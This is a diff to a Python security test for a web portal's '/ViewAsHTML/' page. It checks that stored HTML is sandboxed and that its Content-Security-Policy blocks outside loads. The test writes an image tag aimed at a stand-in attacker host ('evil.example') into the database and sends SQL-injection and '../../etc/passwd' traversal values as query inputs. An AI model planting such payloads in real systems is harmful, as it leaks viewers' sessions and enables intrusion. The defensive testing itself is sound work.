@@ -10,7 +10,9 @@ with a non-zero status; a line end in a user name reaches the log escaped;
 an AuthMethod other than the exact words is warned of at start-up;
 KOVANI_PASSWORD on a first start is Administrator's password; browsers'
 failed log-ons lock out their own addresses only, and a huge user name
-makes a short log line; behind a trusted proxy X-Forwarded-For names the
+makes a short log line; a stored HTML value shown through "/ViewAsHTML/" is
+served from the session's cache folder with a plain sandbox and a policy that
+lets nothing load from another site; behind a trusted proxy X-Forwarded-For names the
 browser (from anyone else, or malformed, it is ignored) and a refusal
 carries Retry-After; two
 report-schedule threads log on as the default
@@ -36,21 +38,48 @@ SIL = ("[Language names - for internal use only!]\r\nLanguage_1=ENGLISH\r\n"
        "[OPTIONS]\r\nDELIMITER=*\r\n[Main]\r\nButton.Save=Save it*\r\n")
 
 
-def sqlite_rows(folder, sql):
-    """The rows of the program folder's database, read with Python's sqlite3."""
-    import sqlite3
+def sqlite_files(folder):
+    """The SQLite databases of the program folder."""
     for root, _, names in os.walk(folder):
         for name in names:
             path = os.path.join(root, name)
             with open(path, "rb") as f:
-                if f.read(16) != b"SQLite format 3\x00":
-                    continue
-            with sqlite3.connect(path) as db:
-                try:
-                    return db.execute(sql).fetchall()
-                except sqlite3.Error:
-                    continue
+                if f.read(16) == b"SQLite format 3\x00":
+                    yield path
+
+
+def sqlite_rows(folder, sql):
+    """The rows of the program folder's database, read with Python's sqlite3."""
+    import sqlite3
+    for path in sqlite_files(folder):
+        with sqlite3.connect(path) as db:
+            try:
+                return db.execute(sql).fetchall()
+            except sqlite3.Error:
+                continue
     return None
+
+
+def sqlite_write(folder, sql):
+    """The statement run on every database of the program folder that takes
+    it, with Python's sqlite3; the rows changed."""
+    import sqlite3
+    changed = 0
+    for path in sqlite_files(folder):
+        db = sqlite3.connect(path, timeout=60)
+        try:
+            changed += db.execute(sql).rowcount
+            db.commit()
+        except sqlite3.Error:
+            pass
+        finally:
+            db.close()
+    return changed
+
+
+# An image from another site, added to the stored rendering of
+# Administrator's certificate before the value is first read.
+EVIL_IMAGE = '<img src="https://evil.example/pixel.png?from=blob">'
 
 
 def with_report_threads(folder):
@@ -70,11 +99,58 @@ def with_report_threads(folder):
         os.utime(os.path.join(reports, name), (day_and_more, day_and_more))
 
 
-def check_blob_page(port, session):
+def csp_directives(header):
+    """A Content-Security-Policy header as {directive: [sources]}."""
+    out = {}
+    for part in header.split(";"):
+        words = part.split()
+        if words:
+            out.setdefault(words[0].lower(), words[1:])
+    return out
+
+
+def check_blob_page_policy(port, session, folder, page_url, reply, body):
+    """Stored HTML with an image from another site (which would carry the
+    viewer's address, and with it any session id of the page, away): the
+    image survives into the page, so the policy alone stops it. The page
+    runs no script (plain sandbox), loads nothing from outside the portal,
+    sends no referrer; its own style sheet, "../../Files/…" from the page,
+    is served from the portal's own origin through "/$/Cache/Files/"."""
+    check(reply.status == 200 and EVIL_IMAGE[:-1] in body,
+          "the stored image is not in the page: %s %s" % (reply.status, body))
+    policy = csp_directives(reply.getheader("Content-Security-Policy") or "")
+    check(policy.get("sandbox") == [], "not a plain sandbox: %s" % policy)
+    check(policy.get("default-src") == ["'none'"] and "script-src" not in policy,
+          "scripts or other loads allowed: %s" % policy)
+    for directive, allowed in [("img-src", {"'self'", "data:"}),
+                               ("style-src", {"'self'", "'unsafe-inline'"}),
+                               ("font-src", {"'self'"}), ("form-action", {"'none'"}),
+                               ("base-uri", {"'none'"}), ("frame-ancestors", {"'self'"})]:
+        check(directive in policy and set(policy[directive]) <= allowed,
+              "%s lets another site in: %s" % (directive, policy))
+    check(reply.getheader("Referrer-Policy") == "no-referrer" and
+          reply.getheader("X-Content-Type-Options") == "nosniff",
+          "the page's other headers: %s" % reply.getheaders())
+    sheet = re.search(r'href="(\.\./\.\./Files/[^"]+\.css)"', body)
+    check(sheet, "the page's style sheet: %s" % body)
+    url = page_url.rsplit("/", 3)[0] + sheet.group(1)[len("../.."):]
+    sheet_file = os.path.join(folder, "Files", *sheet.group(1).split("/")[3:])
+    os.makedirs(os.path.dirname(sheet_file), exist_ok=True)
+    with open(sheet_file, "w") as f:
+        f.write("h1 { color: #123456; }\n")
+    status, _, _, css = request(port, url, cookie=session)
+    check(url.startswith("/$/Cache/Files/static/") and status == 200 and "#123456" in css,
+          "the style sheet %s: %s %s" % (url, status, css))
+
+
+def check_blob_page(port, session, folder):
     """"/ViewAsHTML/" writes the attribute value to the session's cache folder
     and sends the browser there; the file is served to that session only,
     sandboxed."""
     path = "/ViewAsHTML/?TBLID=1&SETID=1&AttrID=11&FieldID=3"
+    changed = sqlite_write(folder, "UPDATE HTB SET HTB_VALUE = CAST(CAST(HTB_VALUE AS TEXT) || "
+                                   "'%s' AS BLOB) WHERE HTB_AVB_ID = 2" % EVIL_IMAGE)
+    check(changed == 1, "the stored rendering not changed: %s" % changed)
     check(request(port, path)[3] == "Invalid user session", "/ViewAsHTML/ without a session")
     status, _, _, page = request(port, path, cookie=session)
     found = re.search(r'document\.location\.href = "(/\$/Cache/user/[^"]+/BLOB[^"/]*\.html)";', page)
@@ -88,6 +164,7 @@ def check_blob_page(port, session):
     check((reply.getheader("Content-Security-Policy") or "").startswith("sandbox"),
           "the value is not sandboxed: %s" % reply.getheaders())
     conn.close()
+    check_blob_page_policy(port, session, folder, found.group(1), reply, body)
     check(request(port, found.group(1))[0] == 404, "the value served without the session")
     for hostile in ["TBLID=1%20OR%201=1&SETID=1&AttrID=11&FieldID=3",
                     "TBLID=../../etc/passwd&SETID=1&AttrID=11&FieldID=3", "SETID=1"]:
@@ -255,7 +332,7 @@ def main():
         check(request(port, "/rest/anything", cookie=session)[0] == 404, "/rest/ with a session")
         check(request(port, "/kvpajax/nothing", cookie=session)[0] == 404, "/kvpajax/ unknown action")
 
-        check_blob_page(port, session)
+        check_blob_page(port, session, folder)
 
         # A second start on the same port fails and says so.
         second = subprocess.run([os.path.join(folder, "kovaniweb")], cwd=folder, env=env,
